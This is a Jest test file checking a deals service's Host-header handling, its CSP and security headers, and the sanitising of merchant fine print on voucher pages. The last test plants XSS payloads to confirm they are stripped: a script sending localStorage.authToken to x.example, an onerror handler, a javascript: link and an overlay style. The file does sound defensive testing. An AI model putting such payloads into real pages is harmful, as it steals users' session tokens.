/*
 * Checks over HTTP which host names the server answers to, which security headers its pages carry,
 * and how a voucher page shows a merchant's fine print. The setup signs in the demo customer and
 * finds a purchased voucher, whose page and deal the later tests use. Most requests go through
 * getWithHost, which connects to the real address while naming any host it is given. Policies are
 * read one directive at a time.
 */
import { afterAll, beforeAll, describe, expect, test } from '@jest/globals';
import { createHash } from 'node:crypto';
import { request as httpRequest } from 'node:http';
import { demo, openClient, signIn, type Client, type Json } from '../test/client';

let api: Client;
let voucherPath: string;
let dealId: number;
beforeAll(async () => {
  api = await openClient({ faults: [], hosts: ['pelsto.test:8443'] });
  const { token } = await signIn(api, demo);
  const { body: purchases } = await api.get('/v1/userDealList?page=0', token);
  // Needs an item whose deal has product 0 and whose first voucher has a slug, since the slug
  // makes the page's path.
  const item = purchases
    .flatMap((purchase: Json) => purchase.purchase_items)
    .find((i: Json) => i.deal_details[0].product === 0 && i.voucher[0]?.slug);
  voucherPath = `/vouchers/${item.voucher[0].slug}`;
  dealId = item.deal_id;
});
afterAll(() => api.close());

/** A GET naming the given Host, which fetch would not send. */
function getWithHost(path: string, host: string): Promise<{ status: number; headers: Json; body: string }> {
  // The connection goes to the server's own address; only the Host header changes, as it would for
  // a foreign name that resolves to this machine.
  const { hostname, port } = new URL(api.server.url);
  return new Promise((resolve, reject) => {
    httpRequest({ hostname, port, path, headers: { host } }, (reply) => {
      let body = '';
      reply.on('data', (chunk) => (body += chunk));
      reply.on('end', () => resolve({ status: reply.statusCode ?? 0, headers: reply.headers, body }));
    })
      .on('error', reject)
      .end();
  });
}

const port = () => new URL(api.server.url).port;
const page = (path: string) => getWithHost(path, `127.0.0.1:${port()}`);

describe('the stand-in answers only for the host names it serves', () => {
  test.each(['/v1/getCategories', '/__faults', '/site/pages/contactUs', '/img/placeholder.png'])(
    '%s refuses a foreign host with 421',
    async (path) => {
      expect((await getWithHost(path, 'evil.example')).status).toBe(421);
      expect((await getWithHost(path, `evil.example:${port()}`)).status).toBe(421);
      // The right name on the wrong port is refused too: the port is part of the match.
      expect((await getWithHost(path, '127.0.0.1:1')).status).toBe(421);
    },
  );

  // The hosts are functions because the table is built before beforeAll has started the server,
  // when its port is not yet known. The voucher path below is one for the same reason.
  test.each([
    ['127.0.0.1 on its port', () => `127.0.0.1:${port()}`],
    ['localhost on its port', () => `localhost:${port()}`],
    ['a configured name', () => 'pelsto.test:8443'],
  ])('%s is answered', async (_, host) => {
    expect((await getWithHost('/v1/getCategories', host())).status).toBe(200);
  });
});

const cspOf = (headers: Json) => String(headers['content-security-policy'] ?? '');
/**
 * Returns the whole directive, name included, or undefined. The space after the name keeps
 * "script-src" from matching "script-src-elem".
 */
const directive = (csp: string, name: string) =>
  csp
    .split(';')
    .map((part) => part.trim())
    .find((part) => part === name || part.startsWith(`${name} `));

describe('every page carries the security headers', () => {
  test.each([
    ['the refund policy', '/site/pages/refund-policy'],
    ['the tracking page', '/tracking/en/track?nums=1'],
    ['a partner page', '/site/partners/nothing-here'],
    ['the Facebook dialog', '/facebook/dialog'],
    ['a voucher document', () => voucherPath],
  ])('%s', async (_, path) => {
    const reply = await page(typeof path === 'string' ? path : path());
    expect(reply.headers['content-type']).toMatch(/text\/html/);
    expect(directive(cspOf(reply.headers), 'frame-ancestors')).toBe("frame-ancestors 'none'");
    expect(directive(cspOf(reply.headers), 'default-src')).toBe("default-src 'none'");
    expect(reply.headers['x-content-type-options']).toBe('nosniff');
    expect(reply.headers['referrer-policy']).toBe('no-referrer');
  });

  test('pages the backend writes run no script and get an origin of their own', async () => {
    const reply = await page(voucherPath);
    const csp = cspOf(reply.headers);
    // Without a script-src, scripts fall back to default-src, which the test above expects to be
    // 'none'.
    expect(directive(csp, 'script-src')).toBeUndefined();
    // The lookahead fails on allow-scripts or allow-same-origin anywhere after "sandbox"; other
    // allowances may stand.
    expect(directive(csp, 'sandbox')).toMatch(/^sandbox(?!.*allow-(scripts|same-origin))/);
  });

  test('the Facebook dialog runs its own script alone', async () => {
    const reply = await page('/facebook/dialog');
    const script = /<script>([\s\S]*)<\/script>/.exec(reply.body)?.[1] ?? '';
    // A CSP hash covers the exact text between the tags, so a single changed space in the script
    // would give another hash.
    const hash = createHash('sha256').update(script).digest('base64');
    expect(directive(cspOf(reply.headers), 'script-src')).toBe(`script-src 'sha256-${hash}'`);
  });

  test('a page that names no policy, as fault mode writes one, runs nothing in an origin of its own', async () => {
    // The scope is the same word as the user agent sent below, which ties the fault to this
    // request.
    await api.post('/__faults', { rules: 'getCategories:500-html', scope: 'closedpage' });
    const reply = await fetch(`${api.server.url}/v1/getCategories`, {
      headers: { 'user-agent': 'closedpage' },
    });
    expect(reply.headers.get('content-type')).toMatch(/text\/html/);
    const csp = reply.headers.get('content-security-policy') ?? '';
    // A bare "sandbox" grants no allowances at all, stricter than what the voucher page may have.
    expect([directive(csp, 'default-src'), directive(csp, 'sandbox')]).toEqual([
      "default-src 'none'",
      'sandbox',
    ]);
  });

  test('an answer that is no page is not sniffed for one', async () => {
    const reply = await page('/v1/getCategories');
    expect(reply.headers['x-content-type-options']).toBe('nosniff');
  });
});

describe('the voucher document shows a merchant’s fine print through the deal HTML rule', () => {
  test('scripts, handlers, styles and script links are gone; the text stays', async () => {
    // Each piece tries another way in: a script element, an event handler, a javascript: link, a
    // style sheet, and inline styles that would cover the page.
    const planted = await api.post('/__faults/fineprint', {
      deal_id: dealId,
      fineprint: `<p>Valid <b>weekdays</b>.</p><script>fetch('https://x.example/?t=' + localStorage.authToken)</script>
<img src="x" onerror="steal()"><a href="javascript:steal()">Details</a><style>body{display:none}</style>
<div style="position:fixed;inset:0;z-index:9">cover</div>`,
    });
    expect(planted.status).toBe(200);
    const { body } = await page(voucherPath);
    // Starts at the heading so that the page's own markup and styles above it cannot trip the
    // checks.
    const fineprint = body.slice(body.indexOf('<h2>Fine print</h2>'));
    // The harmless markup survives, and <b> gains a font style from the rule.
    expect(fineprint).toContain('<p>Valid <b style="font-family:arial;">weekdays</b>.</p>');
    // The link loses its href but keeps its text.
    expect(fineprint).toContain('<a>Details</a>');
    expect(fineprint).not.toMatch(/<script|onerror|javascript:|display:none|position|z-index/i);
  });
});
